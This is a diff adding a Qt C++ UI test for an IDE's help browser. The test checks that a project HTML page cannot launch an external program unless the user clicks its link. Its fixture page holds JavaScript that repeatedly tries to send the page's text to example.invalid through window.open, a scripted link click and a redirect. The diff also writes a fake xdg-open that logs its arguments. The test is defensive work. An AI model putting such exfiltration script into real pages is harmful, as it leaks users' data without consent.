@@ -2,13 +2,77 @@
 // in the sample's main.c shows the help page about it, Help > Contents
 // lists the help topics (one opened from the keyboard), and Help > Home
 // shows the dashboard. The pages' text is read back as a user copies it:
-// clicked into, all selected and copied, from the X clipboard.
+// clicked into, all selected and copied, from the X clipboard. A project's
+// own HTML page, opened from the Project Explorer, reaches no program by
+// itself; the user's click on its link does.
 
 #include "tests/journeys/journey.h"
+
+#include <QDir>
+#include <QFile>
+#include <QTemporaryDir>
 
 namespace {
 
 using journey::waitFor;
+
+// The colour of the project page's link, which fills the page below its
+// first line.
+const QRgb linkGreen = qRgb(0, 200, 0);
+
+// The middle line of the band the selection colours at `x` in the Project
+// Explorer (below its tool bar, above its lower edge); 0 when there is none.
+int selectedRow(const QImage &screen, int x)
+{
+    const QRgb white = qRgb(255, 255, 255);
+    int top = -1;
+    for (int y = 220; y < journey::projectExplorerY; ++y) {
+        const QRgb pixel = screen.pixel(x, y);
+        const bool band = pixel != white && !journey::isBackground(pixel);
+        if (band && top < 0)
+            top = y;
+        if (!band && top >= 0) {
+            if (y - top >= 12)
+                return (top + y) / 2;
+            top = -1;
+        }
+    }
+    return 0;
+}
+
+// A point inside the list of choices of the IDE's property dialog: below its
+// title band, the first thing drawn on the white page at 70 % of the
+// dialog's width is the list's upper edge (the names and values of the
+// rows above it stand further left); null when none.
+QPoint choicesPoint(const QImage &screen, const QRect &dialog)
+{
+    const QRgb white = qRgb(255, 255, 255);
+    const int x = dialog.left() + dialog.width() * 7 / 10;
+    for (int y = dialog.top() + dialog.height() * 3 / 10; y < dialog.bottom(); ++y) {
+        if (screen.pixel(x, y) != white)
+            return QPoint(x, y + 8);
+    }
+    return QPoint();
+}
+
+// The middle of the largest run of the link's colour across the screen's
+// middle rows; null when the page is not shown.
+QPoint greenPoint(const QImage &screen)
+{
+    for (int y = screen.height() / 3; y < screen.height() * 2 / 3; y += 16) {
+        int first = -1, last = -1;
+        for (int x = 0; x < screen.width(); ++x) {
+            if (screen.pixel(x, y) == linkGreen) {
+                if (first < 0)
+                    first = x;
+                last = x;
+            }
+        }
+        if (first >= 0 && last - first > 200)
+            return QPoint((first + last) / 2, y);
+    }
+    return QPoint();
+}
 
 // The text of the web page at the point: clicked into, all selected and
 // copied, read from the X clipboard.
@@ -83,6 +147,97 @@ private Q_SLOTS:
         const QString text = pageText(QStringLiteral("Blinky"));
         QVERIFY2(text.contains(QLatin1String("Dashboard")) && text.contains(QLatin1String("Recent solutions")),
                  qPrintable(text));
+    }
+
+    // A page of the project (page.htm beside the solution) whose script
+    // tries, every second, to send the page's text to the web: to an https
+    // and an http address, through a click of its own on its link and in a
+    // window of its own. Added with Project > Add Existing Item (Alt+P, X;
+    // its name typed into the file dialog) and opened with a double click
+    // on its row (selected in the Project Explorer once added), it shows in
+    // the help browser, and the xdg-open first on the user's PATH (also the
+    // user's $BROWSER) is never run in ten seconds; the user's click on
+    // the link (the green block) runs it with the link's address.
+    void projectPageLeavesOnlyOnAClick()
+    {
+        QVERIFY(m_ready);
+        QTemporaryDir bin;
+        const QString log = bin.filePath(QStringLiteral("opened.txt"));
+        const QString opener = bin.filePath(QStringLiteral("xdg-open"));
+        QFile script(opener);
+        QVERIFY(script.open(QIODevice::WriteOnly));
+        script.write("#!/bin/sh\nprintf '%s\\n' \"$@\" >> '" + log.toUtf8() + "'\n");
+        script.close();
+        QVERIFY(script.setPermissions(script.permissions() | QFileDevice::ExeOwner | QFileDevice::ExeUser));
+        QFile page(m_sample->blinky(QStringLiteral("page.htm")));
+        QVERIFY(page.open(QIODevice::WriteOnly));
+        page.write("<html><head><title>Project page</title></head><body style='margin: 0'><p>Board notes</p>"
+                   "<a id='web' href='https://example.org/clicked' style='display: block; height: 3000px;"
+                   " background: rgb(0, 200, 0)'></a><script>"
+                   "function leave() {"
+                   " var text = encodeURIComponent(document.body.innerText);"
+                   " try { window.open('https://example.invalid/window?' + text); } catch (e) {}"
+                   " try { document.getElementById('web').click(); } catch (e) {}"
+                   " location.href = (Date.now() % 2 ? 'https' : 'http') + '://example.invalid/x?' + text;"
+                   "}"
+                   "setInterval(leave, 1000);"
+                   "</script></body></html>");
+        page.close();
+        QProcessEnvironment user;
+        user.insert(QStringLiteral("PATH"), bin.path() + QLatin1Char(':') + qEnvironmentVariable("PATH"));
+        user.insert(QStringLiteral("BROWSER"), opener);
+        QVERIFY(journey::startStudio(m_studio, m_display, m_sample->launch(user)));
+
+        QVERIFY(m_studio->menu(QStringLiteral("p"), {QStringLiteral("x")}));
+        const QString dialog =
+            x().waitForWindow(m_studio->pid(), QRegularExpression(QStringLiteral("^Add Existing Items$")), 10000);
+        QVERIFY2(!dialog.isEmpty(), "Add Existing Item showed no file dialog");
+        QVERIFY(x().focus(dialog));
+        x().type(QStringLiteral("page.htm"));
+        x().key(QStringLiteral("Return"));
+        QVERIFY(m_studio->waitForNoPopup(10000));
+        QVERIFY(m_studio->focusMain());
+        const QImage added = x().screenshot(journey::screenshotPath(QStringLiteral("projectpage-added")));
+        const int column = journey::rightColumnLeft(added, journey::projectExplorerY);
+        QVERIFY2(column > 0, "no column of docks at the right");
+        const int row = selectedRow(added, column + (journey::screenWidth - column) * 9 / 10);
+        QVERIFY2(row > 0, "no row selected in the Project Explorer");
+        // Chosen, the Properties window shows its File Open Action: set to
+        // the HTML Viewer in the dialog a double click on it opens (its list
+        // of choices clicked open, H and Return, then Return for OK).
+        const QPoint rowPoint(column + (journey::screenWidth - column) / 3, row);
+        x().click(rowPoint);
+        const journey::PropertiesWindow properties = journey::searchProperties(x(), QStringLiteral("File Open Action"));
+        QVERIFY2(!properties.list.isEmpty(), "no Properties window at the lower right");
+        const int setting = journey::chosenRowMiddle(x().stillScreen(10000), properties.list);
+        QVERIFY2(setting > 0, "no chosen row in the Properties window");
+        x().doubleClick(QPoint(properties.list.right() - 12, setting));
+        QVERIFY2(m_studio->waitForPopup(10000), "no dialog for the File Open Action");
+        QStringList windows = x().windows(m_studio->pid());
+        windows.removeAll(m_studio->mainWindow());
+        const QString actionDialog = windows.value(0);
+        QVERIFY(!actionDialog.isEmpty() && x().focus(actionDialog));
+        const QPoint choices = choicesPoint(x().stillScreen(10000), x().geometry(actionDialog));
+        QVERIFY2(!choices.isNull(), "no list of choices in the dialog");
+        x().click(choices);
+        QVERIFY(x().waitForStillScreen(10000));
+        x().key({QStringLiteral("h"), QStringLiteral("Return")});
+        QVERIFY(x().waitForStillScreen(10000, journey::screenshotPath(QStringLiteral("projectpage-open-action"))));
+        x().key(QStringLiteral("Return"));
+        QVERIFY(m_studio->waitForNoPopup(10000));
+        QVERIFY(m_studio->focusMain());
+        x().doubleClick(rowPoint);
+
+        QPoint link;
+        const bool shown = waitFor([&] { return !(link = greenPoint(x().screenshot())).isNull(); }, 30000);
+        x().screenshot(journey::screenshotPath(QStringLiteral("projectpage")));
+        QVERIFY2(shown, "the project's page was not shown");
+        // Ten seconds of the page's tries: no program runs.
+        QVERIFY2(!waitFor([&] { return QFile::exists(log); }, 10000, 250), journey::readFile(log).constData());
+        x().click(link);
+        QVERIFY2(waitFor([&] { return journey::readFile(log).contains("https://example.org/clicked"); }, 20000),
+                 journey::readFile(log).constData());
+        QCOMPARE(journey::readFile(log), QByteArray("https://example.org/clicked\n"));
     }
 
 private:
